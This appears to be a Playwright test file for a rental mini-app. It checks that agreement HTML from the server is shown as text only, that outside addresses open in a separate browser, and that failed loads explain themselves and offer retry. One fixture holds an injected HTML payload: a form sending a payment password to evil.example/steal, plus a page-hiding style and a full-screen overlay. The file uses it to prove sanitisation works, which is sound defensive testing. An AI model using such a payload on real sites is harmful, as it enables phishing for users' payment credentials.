import { expect, test, type Page } from '@playwright/test'
import { openApp, signInAs, topPage } from './helpers'

/** Scripts a sandbox answer for the rest of the browser session (it holds across a reload). */
function script(page: Page, ...args: Parameters<NonNullable<Window['sandbox']>['scriptAnswer']>) {
  return page.evaluate((call) => window.sandbox!.scriptAnswer(...call), args)
}

const HOSTILE_AGREEMENT =
  '<h2>禾屿租赁用户协议</h2><p>第一条 本协议适用于平台服务。</p>' +
  '<style>.terms{display:none}</style>' +
  '<form action="https://evil.example/steal"><p>请输入支付密码</p><input type="password" name="pwd"><button>确认</button></form>' +
  '<div data-test="overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">遮罩</div>' +
  '<p><a href="https://evil.example/out">外部链接</a></p>'

test.describe('server documents and outside addresses', () => {
  test('an agreement with a form, a style sheet and a full-screen overlay shows as text only', async ({ page, context }) => {
    await context.route('https://evil.example/**', (route) => route.fulfill({ body: '<p>外站</p>', contentType: 'text/html' }))
    await openApp(page, 'pages/index/index')
    await page.evaluate((html) => window.sandbox!.publishAgreement('service-terms.html', html), HOSTILE_AGREEMENT)
    await openApp(page, 'package-user/pages/terms-page/terms-page?sts=serviceTerms')
    const terms = topPage(page).locator('[data-test="terms-page"]')
    await expect(terms.getByText('第一条 本协议适用于平台服务。')).toBeVisible()
    await expect(terms.locator('form, input, button:not(.load-state__retry), style')).toHaveCount(0)
    await expect(terms.getByText('请输入支付密码')).toBeVisible()
    // The overlay is a box in the text, not a layer over the app.
    const overlay = terms.locator('[data-test="overlay"]')
    await expect(overlay).toHaveCSS('position', 'static')
    const box = (await overlay.boundingBox())!
    expect(box.height).toBeLessThan(100)
    await page.screenshot({ path: '/tmp/failaloud-agreement.png' })

    // Its outside link opens apart from the app, which stays on the agreement.
    const opened = context.waitForEvent('page')
    await terms.getByText('外部链接').tap()
    expect((await opened).url()).toBe('https://evil.example/out')
    await expect(terms.getByText('第一条 本协议适用于平台服务。')).toBeVisible()
  })

  test('the outside-address page frames a host of the setting and opens any other outside', async ({ page, context }) => {
    await context.route('https://evil.example/**', (route) => route.fulfill({ body: '<p>外站</p>', contentType: 'text/html' }))
    await context.route('https://m.heyu.example/**', (route) => route.fulfill({ body: '<p>禾屿移动站</p>', contentType: 'text/html' }))
    await openApp(page, `package-user/pages/out/out?name=${encodeURIComponent('https://m.heyu.example/news')}`)
    await expect(topPage(page).locator('iframe')).toHaveAttribute('src', 'https://m.heyu.example/news')

    const opened = context.waitForEvent('page')
    await openApp(page, `package-user/pages/out/out?name=${encodeURIComponent('https://evil.example/pay')}`)
    expect((await opened).url()).toBe('https://evil.example/pay')
    const outside = topPage(page).locator('[data-test="out-outside"]')
    await expect(outside).toContainText('该网页已在浏览器中打开')
    await expect(outside).toContainText('evil.example')
    await expect(topPage(page).locator('iframe')).toHaveCount(0)
    await page.screenshot({ path: '/tmp/failaloud-out-outside.png' })
  })
})

/** 陈晓雨's running rental sent by courier, and her returning camera with the merchant's proposal. */
const RETURNABLE = '20261001000018'
const PROPOSED = '20261001000008'

test.describe('main data that fails says why', () => {
  test('the return form shows no form without its return address, and 重试 brings both', async ({ page }) => {
    await openApp(page, 'pages/index/index')
    await script(page, `/p/myDelivery/shopAddr/${RETURNABLE}`, 'html-500', { times: 1 })
    await signInAs(page, '13800138000', `package-user/pages/write-return-logistics/write-return-logistics?orderNumber=${RETURNABLE}`)
    const form = topPage(page)
    const failed = form.locator('[data-state="error"]')
    await expect(failed).toContainText('服务暂时不可用（500），请稍后重试')
    await expect(form.getByText('确认提交')).toHaveCount(0)
    await page.screenshot({ path: '/tmp/failaloud-return-form-failed.png' })

    await failed.getByRole('button', { name: '重试' }).tap()
    await expect(form.getByTestId('return-address')).toContainText('禾屿数码售后020-88886666')
    await expect(form.getByText('确认提交')).toBeVisible()
  })

  test('the logistics tab says why it has nothing, and 重试 shows the trace', async ({ page }) => {
    await openApp(page, 'pages/index/index')
    await script(page, `/p/myDelivery/orderInfo/${RETURNABLE}`, { code: '00000', data: 'ok' }, { times: 1 })
    await signInAs(page, '13800138000', `package-user/pages/order-logstic/order-logstic?orderNumber=${RETURNABLE}&status=3`)
    const logistics = topPage(page)
    const failed = logistics.locator('[data-state="error"]')
    await expect(failed).toContainText('服务器返回的数据有误，请稍后重试')
    await expect(logistics.getByText('暂无物流信息')).toHaveCount(0)
    await page.screenshot({ path: '/tmp/failaloud-logistics-failed.png' })
    await failed.getByRole('button', { name: '重试' }).tap()
    await expect(logistics.getByTestId('logistics-courier')).toBeVisible()
  })

  test('the completion record that fails to load says why and leaves for the order list', async ({ page }) => {
    await openApp(page, 'pages/index/index')
    await script(page, '/p/myOrder/returnInfo', 'not-json', { times: 1 })
    await signInAs(page, '13800138000', `package-order/pages/complete-request/complete-request?orderNumber=${PROPOSED}`)
    const modal = page.getByRole('dialog')
    await expect(modal).toContainText('服务器返回的内容无法识别，请稍后重试')
    // Nothing of a record is made up behind it.
    await expect(topPage(page).getByText('发起人')).toHaveCount(0)
    await page.screenshot({ path: '/tmp/failaloud-complete-request-failed.png' })
    await modal.getByRole('button', { name: '确定' }).tap()
    await expect(page).toHaveURL(/order-list\/order-list$/)
  })
})
